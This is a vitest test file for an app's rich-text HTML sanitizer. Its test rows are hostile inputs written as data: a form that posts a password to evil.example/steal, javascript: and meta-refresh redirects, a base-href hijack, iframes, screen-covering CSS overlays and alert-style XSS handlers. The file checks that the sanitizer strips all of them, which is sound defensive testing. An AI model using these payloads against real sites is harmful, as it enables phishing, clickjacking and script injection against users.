// @vitest-environment jsdom
// The sanitizer needs a faithful DOM (happy-dom parses some markup differently), so this file
// runs in jsdom, the DOM the sanitizer itself is tested against.
import { describe, expect, it } from 'vitest'
import { escapeHtml, safeHtml } from './richText'

/**
 * The input is sanitized first and then parsed again by innerHTML, so the checks look at the
 * elements the result produces and not at a string.
 */
function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = safeHtml(html)
  return box
}

/** What no sanitized text may keep: anything that lifts it out of its box or takes input. */
function expectConfined(box: HTMLElement) {
  expect(
    box.querySelectorAll('form, input, button, textarea, select, style, link, meta, base, iframe, object, embed, [class]'),
  ).toHaveLength(0)
  for (const element of box.querySelectorAll<HTMLElement>('[style]')) {
    // A property that was dropped reads as an empty string here, so the position checks compare
    // with '' and the margin and size patterns pass when nothing is left.
    const style = element.style
    for (const name of ['position', 'z-index', 'top', 'left', 'right', 'bottom', 'inset', 'transform', 'translate']) {
      expect(style.getPropertyValue(name), `${name} in ${element.outerHTML}`).toBe('')
    }
    // Margins from 0 to 48 px may stay, so only a leading minus fails. In the negative margin row,
    // -500px and -2em (counted as -32) are both below 0 and are removed.
    for (const name of ['margin-top', 'margin-left', 'margin-right', 'margin-bottom']) {
      expect(style.getPropertyValue(name)).not.toMatch(/^-/)
    }
    // A vw or vh unit fails, and so do four or more digits of pixels: 5000px is caught, 300px
    // passes.
    for (const name of ['width', 'height', 'min-height', 'min-width']) {
      expect(style.getPropertyValue(name)).not.toMatch(/v[wh]|\d{4,}px/)
    }
  }
  // An in-app or protocol-relative address loses its href in guardLink, so that link keeps just
  // its text and is not selected here.
  for (const link of box.querySelectorAll('a[href]')) {
    expect(link.getAttribute('href')).toMatch(/^https?:\/\//)
    expect(link.getAttribute('target')).toBe('_blank')
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
  }
}

describe('rich text stays in its box', () => {
  // Each row is a name, a payload and a text that must survive. DOMPurify keeps the content of a
  // removed element such as form by default, so 请输入密码 is still expected; a style element loses its
  // content too.
  it.each([
    ['a fixed layer over the whole screen', '<div style="position:fixed;inset:0;z-index:99999;background:#000">新版本</div>', '新版本'],
    ['an absolute layer with offsets', '<p style="position: absolute; top: 0; left: 0; width: 375px">说明</p>', '说明'],
    ['a sticky heading', '<h3 style="position:sticky;top:0">标题</h3>', '标题'],
    ['a shifted block', '<p style="transform: translateY(-600px); translate: 0 -600px">上移</p>', '上移'],
    ['a negative margin', '<p style="margin-top:-500px;margin-left:-2em">拉上去</p>', '拉上去'],
    ['a huge block', '<div style="width:100vw;height:5000px;min-height:100vh">巨大</div>', '巨大'],
    ['a size worked out by calc', '<div style="height: calc(100vh + 1px)">算出来的</div>', '算出来的'],
    ['an important override', '<p style="position:fixed !important">重要</p>', '重要'],
    ["the app's own overlay class", '<div class="van-overlay">借来的样式</div>', '借来的样式'],
    ['a style sheet', '<style>.tabbar{display:none} .update-card__button{visibility:hidden}</style><p>正文</p>', '正文'],
    [
      'a form that sends typed text to another host',
      '<form action="https://evil.example/steal" method="post"><p>请输入密码</p><input name="password" type="password"><button>提交</button></form>',
      '请输入密码',
    ],
    ['a form whose action was stripped', '<form><button type="submit">点我领奖</button></form>', ''],
    [
      'form controls on their own',
      '<input formaction="https://evil.example"><textarea>留言</textarea><select><option>1</option></select>',
      '',
    ],
    ['a link to another host', '<a href="https://shop.example/a">去看看</a>', '去看看'],
    ['a link that asks for the same window', '<a href="http://shop.example/b" target="_self">同窗口</a>', '同窗口'],
    ['a link inside the app', '<a href="/pages/index/index">首页</a>', '首页'],
    ['a protocol-relative link', '<a href="//evil.example/">外站</a>', '外站'],
    ['a script link', '<a href="javascript:location.replace(\'https://evil.example\')">点</a>', '点'],
    ['an image map area', '<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,10,10"></map>', ''],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>刷新</p>', '刷新'],
    ['a base address', '<base href="https://evil.example/"><a href="x">相对</a>', '相对'],
    ['a frame', '<iframe src="https://evil.example"></iframe><p>框</p>', '框'],
    ['a popover and a dialog', '<div popover>弹</div><dialog open>窗</dialog>', '弹'],
  ])('%s', (_name, payload, text) => {
    const box = parse(payload)
    expectConfined(box)
    // An empty text means the row makes no claim about what remains to be read.
    if (text) expect(box.textContent).toContain(text)
  })

  it('keeps text styles, bounded spacing and sizes, pictures and web links', () => {
    // The padding gives 8 and 12, within the 48 px limit, and 300px is within 750. 100% counts as
    // 0, since a percentage is refused only below 0 or above 100.
    const box = parse(
      '<p style="color:#d33;font-size:15px;font-weight:bold;text-align:center;line-height:1.6;margin:0 auto;padding:8px 12px">一</p>' +
        '<img src="https://img.example/a.png" style="width:100%;height:auto" alt="图">' +
        '<span style="background-color:#fffbe6;border-radius:4px;max-width:300px">二</span>' +
        '<a href="https://shop.example/c">三</a><b>四</b><ul><li>五</li></ul>',
    )
    expectConfined(box)
    const p = box.querySelector('p')!
    // The style object returns colours in rgb form: #d33 means #dd3333, and dd is 221, 33 is 51.
    expect([p.style.color, p.style.fontSize, p.style.textAlign, p.style.lineHeight, p.style.padding]).toEqual([
      'rgb(221, 51, 51)',
      '15px',
      'center',
      '1.6',
      '8px 12px',
    ])
    expect(box.querySelector('img')!.getAttribute('src')).toBe('https://img.example/a.png')
    expect(box.querySelector('img')!.style.width).toBe('100%')
    expect(box.querySelector('span')!.style.backgroundColor).toBe('rgb(255, 251, 230)')
    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://shop.example/c')
    expect(box.querySelectorAll('b, li')).toHaveLength(2)
  })

  it('drops a style attribute left with nothing', () => {
    // Neither property matches an allowed pattern, so both go and the style length falls to 0.
    // Comparing the whole string also shows that no empty style attribute stays behind.
    expect(safeHtml('<p style="position:fixed;z-index:9">x</p>')).toBe('<p>x</p>')
  })

  it('still stops scripts', () => {
    const box = parse('<img src=x onerror="alert(1)"><script>alert(2)</script><svg onload="alert(3)"></svg><p onclick="alert(4)">ok</p>')
    // The svg goes as an element, not just its onload, because the html profile admits no svg
    // tags. The script's text must go with it.
    expect(box.querySelectorAll('script, svg, [onerror], [onclick], [onload]')).toHaveLength(0)
    expect(box.textContent).toBe('ok')
  })
})

describe('where the sanitizer cannot run', () => {
  it('shows markup as text', () => {
    // With isSupported false, safeHtml returns the escaped text before it adds a hook or
    // sanitizes, so 'never used' would surface if that order changed.
    const unsupported = { isSupported: false, sanitize: () => 'never used', addHook: () => undefined }
    const html = '<img src=x onerror="alert(1)"><b>新版本</b>'
    expect(safeHtml(html, unsupported as never)).toBe(escapeHtml(html))
    expect(safeHtml(null, unsupported as never)).toBe('')
  })
})
